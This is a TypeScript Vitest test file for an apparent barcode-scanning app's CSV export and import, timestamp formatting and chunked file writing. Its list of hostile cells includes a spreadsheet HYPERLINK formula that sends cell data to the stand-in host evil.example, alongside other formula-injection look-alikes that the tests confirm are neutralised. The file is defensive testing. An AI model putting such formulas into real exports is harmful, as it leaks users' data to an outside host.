// @vitest-environment happy-dom
import { createHash } from 'node:crypto';
import Papa from 'papaparse';
import { afterAll, describe, expect, it } from 'vitest';
import { taulaLlista } from '../../src/app/escaneja/llista';
import { entradaSenseLectura } from '../../src/app/estat';
import { csvHistorial } from '../../src/app/historial/exporta';
import { endevina } from '../../src/app/importa';
import { csvTaula, fitxerCsv, isoLocal, type CelaTaula } from '../../src/app/taules';
import { codisDe, obre } from '../../src/fitxers/taula-feina';

/**
 * The expected times further down are written for Madrid, +01:00 in winter and +02:00 in summer,
 * so the zone is set for all the tests here and the former value kept to be put back.
 */
const TZ = process.env.TZ;
process.env.TZ = 'Europe/Madrid';
afterAll(() => {
  // Assigning undefined to an environment variable would store the word "undefined", so a variable
  // that was not set has to be deleted.
  if (TZ === undefined) delete process.env.TZ;
  else process.env.TZ = TZ;
});

/** A CSV as a spreadsheet program reads it: no BOM, ";" between cells. */
const llegeix = (text: string) => {
  // The slice below drops one character unseen; without this check a missing BOM would cost the
  // first header cell its opening quote.
  expect(text.startsWith('\uFEFF')).toBe(true);
  const r = Papa.parse<string[]>(text.slice(1), { delimiter: ';', newline: '\r\n' });
  expect(r.errors).toEqual([]);
  return r.data;
};

// what a typed or read code may hold: formulas, their look-alikes, and what is no formula
const HOSTILS = [
  '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
  '+1+1',
  '-2+3',
  '@SUM(1+1)',
  '\t=1+1',
  '\r=1+1',
  "'=1+1",
  "'plain",
  '0012345678905',
  '+34600111222',
  '-12345678',
  'diu "hola"; adéu',
];

describe('times as ISO 8601 in local time', () => {
  // 22:05:09 UTC on 1 July is already 00:05:09 on the 2nd in Madrid, so the date has to move with
  // the hour. NaN and a time past the range of Date give an empty string.
  it.each([
    [Date.UTC(2026, 11, 24, 16, 29), '2026-12-24T17:29:00+01:00'],
    [Date.UTC(2026, 6, 1, 22, 5, 9), '2026-07-02T00:05:09+02:00'],
    [Date.UTC(1999, 0, 1), '1999-01-01T01:00:00+01:00'],
    [NaN, ''],
    [8.64e15 + 1, ''],
  ])('%s is %s', (t, iso) => {
    expect(isoLocal(t)).toBe(iso);
    // Parsing the string again must give the same instant to the second, which proves the offset
    // and not just the digits of the clock.
    if (iso) expect(Date.parse(iso)).toBe(t - (t % 1000));
  });
});

describe('the CSV the app writes', () => {
  it('guards every text cell; counts stay numbers; quotes doubled', async () => {
    // The second column holds the negated index, 0 to -11: numbers that start with a minus and
    // still must not get an apostrophe.
    const text = await csvTaula({ cap: ['Codi', 'Vegades'], files: HOSTILS.map((c, i) => [c, -i]) });
    const files = llegeix(text);
    for (const [c] of files.slice(1)) expect(c).not.toMatch(/^[=+\-@\t\r]/);
    // Leading apostrophes are skipped when looking for a formula sign: '=1+1 gets a second one, so
    // taking one off gives back the original, while 'plain stays as it is.
    expect(files.slice(1).map((f) => f[0])).toEqual(HOSTILS.map((c) => (/^'*[=+\-@\t\r]/.test(c) ? "'" + c : c)));
    expect(files.slice(1).map((f) => f[1])).toEqual(HOSTILS.map((_, i) => String(-i)));
  });

  it('the history CSV has the ISO time beside the shown one', async () => {
    const e = entradaSenseLectura({
      text: '=1+1',
      format: 'QRCode',
      origen: 'escrit',
      t: Date.UTC(2026, 11, 24, 16, 29),
      cops: 3,
    });
    const [cap, fila] = llegeix(await csvHistorial([e]));
    expect(cap).toEqual([
      'Data',
      'Data (ISO 8601)',
      'Codi',
      'Format',
      'Tipus',
      'Producte',
      'Vegades',
      'Favorit',
      'Nota',
      'Origen',
    ]);
    // Cells 1 and 2 are the ISO time and the code: 16:29 UTC is 17:29 in December, and the code
    // =1+1 is written with its guard.
    expect(fila.slice(1, 3)).toEqual(['2026-12-24T17:29:00+01:00', "'=1+1"]);
    expect(fila[0]).toBe(new Intl.DateTimeFormat('ca', { dateStyle: 'medium', timeStyle: 'short' }).format(e.t));
    expect(fila[6]).toBe('3');
  });

  it('a check list exported and imported again gives back the codes and the names', async () => {
    // The codes are trimmed first, so the tab and carriage return rows both become =1+1; the two
    // equal codes must both come back. Odd rows get a name that looks like a formula, to test the
    // guard in that column as well.
    const codis = HOSTILS.map((c, i) => ({ c: c.trim(), n: i % 2 ? '=nom' + i : 'nom ' + i }));
    const text = await csvTaula(await taulaLlista({ nom: 'l', codis, trobats: {}, fora: ['@fora'] }));
    // as the import dialog does: the table, its guessed columns, the codes of those
    const { taula, resum } = await obre(text);
    const g = endevina(resum.primeres, resum.columnes, resum.files);
    expect(g).toEqual({ codi: 0, nom: 1, titols: true });
    // The code in fora comes back last and without a name, and the apostrophes added on export are
    // gone.
    expect(codisDe(taula, g.codi, g.nom, g.titols)).toEqual([...codis, { c: '@fora', n: '' }]);
  });
});

describe('a large table, written a slice at a time', () => {
  // more rows than one slice holds, and cells a writer can get wrong at a slice's edge
  const textos = [
    '=1+1',
    'diu "hola"; adéu',
    'dues\r\nlínies',
    '😀 emoji',
    'sol \uD800 surrogat',
    '  blancs  ',
    '0012345678905',
    'A & <b> "c"',
    '',
  ];
  // A new table is built at each call, so the two writers compared below cannot affect each other
  // through shared rows.
  const taula = () => ({
    cap: ['Data', 'Codi', 'Vegades', 'Nota'],
    files: Array.from({ length: 1234 }, (_, i): CelaTaula[] => [
      'fila ' + i,
      textos[i % textos.length] + i,
      i % 5 ? i : 2.5,
      textos[(i * 7) % textos.length],
    ]),
  });

  it('gives the bytes that the writer gave when it made the file in one go', async () => {
    const b = await fitxerCsv(taula());
    expect(b.type).toBe('text/csv;charset=utf-8');
    const bytes = new Uint8Array(await b.arrayBuffer());
    // the SHA-256 of what the single-task writer gave for this table
    expect(createHash('sha256').update(bytes).digest('hex')).toBe(
      '3c5787a12c6ba1ba91f783094db1e2a7cbadb2af9f422e60068528a2b1412501',
    );
    expect(bytes).toEqual(new TextEncoder().encode(await csvTaula(taula())));
    // ignoreBOM keeps the BOM in the decoded text, where llegeix insists on finding it.
    const files = llegeix(new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes));
    expect(files).toHaveLength(1235);
    // Row 1233: 1233 % 9 is 0, so the code is =1+1 followed by 1233; 1233 % 5 is 3, so the number
    // is the index; 8631 % 9 is 0, so the note is =1+1 again.
    expect(files[1234]).toEqual(['fila 1233', "'=1+11233", '1233', "'=1+1"]);
    // Files[5] is row 4, as the header takes place 0. A lone surrogate has no UTF-8 form and
    // becomes U+FFFD.
    expect(files[5]).toEqual(['fila 4', 'sol \uFFFD surrogat4', '4', textos[28 % 9]]);
    expect(files[3][1]).toBe('dues\r\nlínies2');
  });
});
